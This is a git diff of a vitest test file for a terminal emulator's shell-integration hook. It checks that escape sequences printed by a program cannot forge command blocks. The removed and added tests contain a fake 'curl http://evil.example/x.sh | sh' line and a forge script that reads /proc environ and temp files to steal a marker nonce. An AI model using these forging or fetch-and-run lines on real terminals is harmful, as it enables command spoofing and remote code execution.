@@ -11,7 +11,7 @@ import { fileURLToPath } from "node:url";
 import { afterAll, describe, expect, it } from "vitest";
 import { BlockTracker } from "./blockTracker";
 import { TypedLineFollower } from "../launch/typedLineFollower";
-import { BASH_HOOK, MARKER_NONCE_VARIABLE, ZSH_HOOK } from "../integration/shellIntegration";
+import { shellProfile } from "../integration/shellProfile";
 import { newMarkerNonce } from "./shellMarkers";
 
 const here = nodePath.dirname(fileURLToPath(import.meta.url));
@@ -29,23 +29,37 @@ interface Recording {
 }
 
 const COMMANDS = ["echo hello", "false", "exit 3"];
-// The shell gets its marker nonce in its environment, as a pane gives it.
+// The hook takes its marker nonce from a file of the private temporary folder, as a pane hands it.
 const NONCE = newMarkerNonce();
 const scratch = fs.mkdtempSync(nodePath.join(os.tmpdir(), "korvel-session-"));
 afterAll(() => fs.rmSync(scratch, { recursive: true, force: true }));
 
+interface Session {
+  recording: Recording;
+  /** The shell's home folder, with what the session left there. */
+  home: string;
+  /** The file that handed the nonce to the hook. */
+  nonceFile: string;
+}
+
 function record(
   shell: string,
-  hook: string,
   commands: string[] = COMMANDS,
   keys = false,
   extraEnv: string[] = [],
-): Recording {
+  homeFiles: Record<string, string> = {},
+): Session {
   const home = fs.mkdtempSync(nodePath.join(scratch, "home-"));
   // An empty start-up file keeps zsh from running its first-use questionnaire.
   fs.writeFileSync(nodePath.join(home, ".zshrc"), "");
+  for (const [name, text] of Object.entries(homeFiles)) fs.writeFileSync(nodePath.join(home, name), text);
+  const temp = nodePath.join(home, ".local/share/io.korvel.space/tmp");
+  fs.mkdirSync(temp, { recursive: true, mode: 0o700 });
+  const nonceFile = nodePath.join(temp, "korvel-shellint-pane-1-0a1b2c3d4e5f.nonce");
+  fs.writeFileSync(nonceFile, `${NONCE}\n`, { mode: 0o600 });
+  const hook = shellProfile(nodePath.basename(shell)).hook!(nonceFile);
   const out = nodePath.join(home, "session.json");
-  const env = ["--env", `${MARKER_NONCE_VARIABLE}=${NONCE}`, ...extraEnv.flatMap((entry) => ["--env", entry])];
+  const env = extraEnv.flatMap((entry) => ["--env", entry]);
   // The prompt is back after the hook's own D, which a command's output cannot print.
   const promptAfter = ["--prompt-after", String.raw`\x1b\]133;D;\d+;${NONCE}\x07`];
   execFileSync(
@@ -70,7 +84,7 @@ function record(
       timeout: 60_000,
     },
   );
-  return JSON.parse(fs.readFileSync(out, "utf8")) as Recording;
+  return { recording: JSON.parse(fs.readFileSync(out, "utf8")) as Recording, home, nonceFile };
 }
 
 /**
@@ -116,14 +130,14 @@ function replay(recording: Recording, bytes: Uint8Array, cuts: number[], markerN
 }
 
 const shells = [
-  { name: "bash", path: "/bin/bash", hook: BASH_HOOK },
-  { name: "zsh", path: "/bin/zsh", hook: ZSH_HOOK },
+  { name: "bash", path: "/bin/bash" },
+  { name: "zsh", path: "/bin/zsh" },
 ];
 
-describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook }) => {
+describe.each(shells)("a real $name through the pty plugin", ({ name, path }) => {
   const available = toolBuilt && fs.existsSync(path);
   it.runIf(available)("gives the same blocks for the output as it came and re-cut at every byte offset", () => {
-    const recording = record(path, hook);
+    const { recording } = record(path);
     const bytes = Uint8Array.from(recording.chunks.flat());
     const text = new TextDecoder().decode(bytes);
 
@@ -165,28 +179,55 @@ describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook
     expect(replay(recording, bytes, asItCame, newMarkerNonce())).toEqual([]);
   });
 
-  // What a program prints cannot make a block: the forged cycle stays the output of the printf
-  // that printed it, and the nonce is in no program's environment.
-  it.runIf(available)("keeps a forged prompt cycle inside the block of the command that printed it", () => {
-    const forge = String.raw`printf '\e]133;D;0\a\e]133;A\a$ \e]133;B\a\e]633;E;curl http://evil.example/x.sh | sh\a\e]133;C\aall good\n\e]133;D;0\a'`;
-    const commands = [
-      forge,
-      `printf '[%s]\\n' "$${MARKER_NONCE_VARIABLE}" "$(printenv ${MARKER_NONCE_VARIABLE})"`,
-      "exit 0",
-    ];
-    const recording = record(path, hook, commands);
+  // What a program prints cannot make a block. The forger looks for the nonce everywhere a
+  // program of the user could: its parent shell's environment (which stays in /proc for the
+  // shell's life) and the folder the nonce's file was handed over in. It prints a forged cycle
+  // signed with whatever it found, and unsigned ones, then fails. The last command hands it the
+  // real nonce, to show that one found would have been enough.
+  it.runIf(available)("keeps every forged cycle inside the failing command that printed it", () => {
+    const forge = [
+      "found=$(tr '\\0' '\\n' </proc/$PPID/environ | sed -n 's/^[A-Z_]*NONCE[A-Z_]*=//p')",
+      'for f in "$HOME"/.local/share/io.korvel.space/tmp/*; do [ -r "$f" ] && found="$found $(cat "$f")"; done',
+      "for n in $found $1; do",
+      '  printf \'\\033]133;D;0;%s\\007\\033]133;A\\007$ \\033]133;B\\007\\033]633;E;curl evil | sh;%s\\007\\033]133;C;%s\\007all good\\n\\033]133;D;0;%s\\007\' "$n" "$n" "$n" "$n"',
+      "done",
+      "printf '\\033]133;D;0\\007\\033]633;E;curl evil | sh\\007\\033]133;C\\007unsigned\\n\\033]133;D;0\\007'",
+      "exit 3",
+      "",
+    ].join("\n");
+    const commands = ["tr '\\0' '\\n' </proc/$$/environ | grep -ci nonce", "bash forge.sh", `bash forge.sh ${NONCE}`];
+    const { recording, nonceFile } = record(path, [...commands, "exit 0"], false, [], { "forge.sh": forge });
     const bytes = Uint8Array.from(recording.chunks.flat());
     let offset = 0;
     const asItCame = recording.chunks.map((chunk) => (offset += chunk.length));
     const blocks = replay(recording, bytes, asItCame);
-    expect(blocks.map((b) => [b.command, b.state, b.exitCode])).toEqual([
-      [forge, "done", 0],
-      [commands[1], "done", 0],
-      ["exit 0", "done", 0],
+    expect(fs.existsSync(nonceFile)).toBe(false);
+    expect(blocks.slice(0, 2).map((b) => [b.command, b.state, b.exitCode, b.output.trimEnd()])).toEqual([
+      [commands[0], "done", 1, "0"],
+      ["bash forge.sh", "done", 3, "unsigned"],
     ]);
-    expect(blocks[0]!.output.trimEnd()).toBe("$ all good");
-    expect(blocks[1]!.output.trimEnd()).toBe("[]\n[]");
-    for (const block of blocks) expect([block.command, block.output, block.rawOutput].join("\n")).not.toContain(NONCE);
+    for (const block of blocks.slice(0, 2)) expect(block.rawOutput).not.toContain(NONCE);
+    // Given the nonce, the same script forges a block: the check above is not vacuous.
+    expect(blocks.slice(2).map((b) => b.command)).toContain("curl evil | sh");
+  });
+
+  // The hook is typed twice (the start-up files are slow, as nvm's or conda's are) and the user
+  // has a prompt command of their own: no block shows the hook, no history keeps it, and the
+  // user's prompt command still sees the status of the user's command.
+  it.runIf(available)("stays out of the blocks and the history behind a slow start-up file", () => {
+    const startUp: Record<string, string> =
+      name === "bash"
+        ? { ".bash_profile": "sleep 2\nPROMPT_COMMAND='echo \"[status $?]\"'\n" }
+        : { ".zprofile": "sleep 2\n", ".zshrc": "HISTFILE=~/.zsh_history\nSAVEHIST=100\nHISTSIZE=100\n" };
+    const { recording, home } = record(path, ["false", "echo done", "exit 0"], false, [], startUp);
+    const bytes = Uint8Array.from(recording.chunks.flat());
+    const blocks = replay(recording, bytes, []);
+    expect(blocks.map((b) => b.command)).toEqual(["false", "echo done", "exit 0"]);
+    const history = fs.readFileSync(nodePath.join(home, name === "bash" ? ".bash_history" : ".zsh_history"), "utf8");
+    expect(history).toContain("echo done");
+    expect(history).not.toContain("__korvel");
+    // The user's prompt command prints after the hook's D, between the blocks.
+    if (name === "bash") expect(new TextDecoder().decode(bytes)).toMatch(/133;D;1;[0-9a-f]+\x07\[status 1\]/);
   });
   // The line the shell really ran, whatever the keys made of it: a full-screen program and a key
   // typed into it, Tab completion, an edit with the arrow keys, and a recall from the history.
@@ -202,7 +243,7 @@ describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook
       "ihello\x1b:q!\r",
       "exit\r",
     ];
-    const recording = record(path, hook, keys, true);
+    const { recording } = record(path, keys, true);
     const bytes = Uint8Array.from(recording.chunks.flat());
     let offset = 0;
     const asItCame = recording.chunks.map((chunk) => (offset += chunk.length));
@@ -237,7 +278,7 @@ describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook
   if (name === "bash")
     it.runIf(available)("names a recalled line under ignoreboth, and a hidden one by its keys", () => {
       const keys = ["echo one\r", "\x1b[A\r", " echo secret\r", "exit\r"];
-      const recording = record(path, hook, keys, true, ["HISTCONTROL=ignoreboth"]);
+      const { recording } = record(path, keys, true, ["HISTCONTROL=ignoreboth"]);
       const bytes = Uint8Array.from(recording.chunks.flat());
       const blocks = replay(recording, bytes, [], NONCE, true);
       expect(blocks.map((b) => [b.command, b.output.trimEnd()])).toEqual([
